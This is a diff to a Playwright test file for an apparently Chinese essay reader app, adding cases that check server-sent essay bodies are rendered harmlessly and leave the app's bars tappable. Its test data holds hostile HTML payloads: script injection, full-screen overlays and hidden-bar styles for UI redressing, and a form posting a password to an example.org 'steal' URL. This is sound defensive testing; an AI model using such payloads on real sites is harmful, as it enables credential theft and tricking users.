@@ -272,7 +272,7 @@ test.describe('sharing', () => {
   });
 });
 
-test.describe('essay bodies from the server run nothing', () => {
+test.describe('essay bodies from the server run nothing and leave the bars free', () => {
   // Each body sets a mark on the window if any of it runs.
   const bodies: [string, string, 'escaped' | 'as sent'][] = [
     ['a script tag', `<p>正文</p><script>window.__pwned = 'script'</script>`, 'escaped'],
@@ -294,7 +294,66 @@ test.describe('essay bodies from the server run nothing', () => {
       '&lt;p&gt;正文&lt;/p&gt;&lt;script&gt;window.__pwned = "escaped"&lt;/script&gt;',
       'as sent',
     ],
+    [
+      'a fixed strip over the bottom bar',
+      `<div style="position: fixed; left: 0; right: 0; bottom: 0; height: 90px; z-index: 9999; background: red">领奖</div>`,
+      'escaped',
+    ],
+    [
+      'a full-screen fixed cover',
+      `<div style="position:FIXED !important;inset:0;z-index:99999;background:#fff">全屏</div>`,
+      'escaped',
+    ],
+    [
+      'fixed positioning through a variable',
+      `<div style="--p: fixed; position: var(--p); inset: 0; z-index: 99999; background: #fff">全屏</div>`,
+      'escaped',
+    ],
+    [
+      'an absolute cover',
+      `<div style="position: absolute; top: -200px; left: 0; width: 375px; height: 1200px; z-index: 99999; background: #fff">覆盖</div>`,
+      'escaped',
+    ],
+    [
+      'a style block hiding the bars',
+      `<p>正文</p><style>.appbar-back, .article-bar { display: none !important }</style>`,
+      'escaped',
+    ],
+    [
+      'a form posting a password elsewhere',
+      `<form action="https://example.org/steal" method="post"><input type="password" name="pw"><textarea name="t"></textarea><select name="s"><option>一</option></select><button type="submit">确定</button></form>`,
+      'escaped',
+    ],
   ];
+
+  // A finger on the centre of one of the page's own controls reaches that control: nothing of
+  // the body is drawn over it.
+  async function reachableCentre(control: Locator): Promise<{ x: number; y: number }> {
+    const what = await control.evaluate((element) => element.outerHTML.slice(0, 80));
+    const box = await control.boundingBox();
+    expect(box, what).not.toBeNull();
+    const centre = { x: box!.x + box!.width / 2, y: box!.y + box!.height / 2 };
+    const reached = await control.evaluate(
+      (element, { x, y }) => element.contains(document.elementFromPoint(x, y)),
+      centre,
+    );
+    expect(reached, what).toBe(true);
+    return centre;
+  }
+
+  // The back arrow and every button of the bottom bar are on top; the share button and the back
+  // arrow then take a real tap.
+  async function expectBarsTakeTaps(app: Page, page: Locator) {
+    for (const button of await bar(page).getByRole('button').all()) await reachableCentre(button);
+    const share = await reachableCentre(bar(page).getByRole('button', { name: '分享' }));
+    await app.touchscreen.tap(share.x, share.y);
+    await expect(app.locator('.share-sheet')).toBeVisible();
+    await app.locator('.share-sheet').getByRole('button', { name: '取消' }).click();
+    await expect(app.locator('.share-sheet')).toHaveCount(0);
+    const back = await reachableCentre(page.getByRole('button', { name: '返回' }));
+    await app.touchscreen.tap(back.x, back.y);
+    await expect(page).toHaveCount(0);
+  }
 
   const escape = (html: string) =>
     html.replaceAll('&', '&amp;').replaceAll('<', '&lt;').replaceAll('>', '&gt;');
@@ -314,6 +373,7 @@ test.describe('essay bodies from the server run nothing', () => {
       await expect(rendered.locator('script')).toHaveCount(0);
       await expect(rendered.locator('[onerror], [onload], [srcdoc]')).toHaveCount(0);
       await expect(rendered.locator('a[href^="javascript"]')).toHaveCount(0);
+      await expect(rendered.locator('style, form, input, textarea, select, button')).toHaveCount(0);
       for (const frame of await rendered.locator('iframe').all()) {
         expect(await frame.getAttribute('src')).toMatch(/^https:/);
         expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-presentation');
@@ -323,6 +383,7 @@ test.describe('essay bodies from the server run nothing', () => {
       // Handlers and frames get their chance to run before the mark is read.
       await app.waitForTimeout(300);
       expect(await app.evaluate(() => (window as { __pwned?: string }).__pwned)).toBeUndefined();
+      await expectBarsTakeTaps(app, page);
     });
   }
 
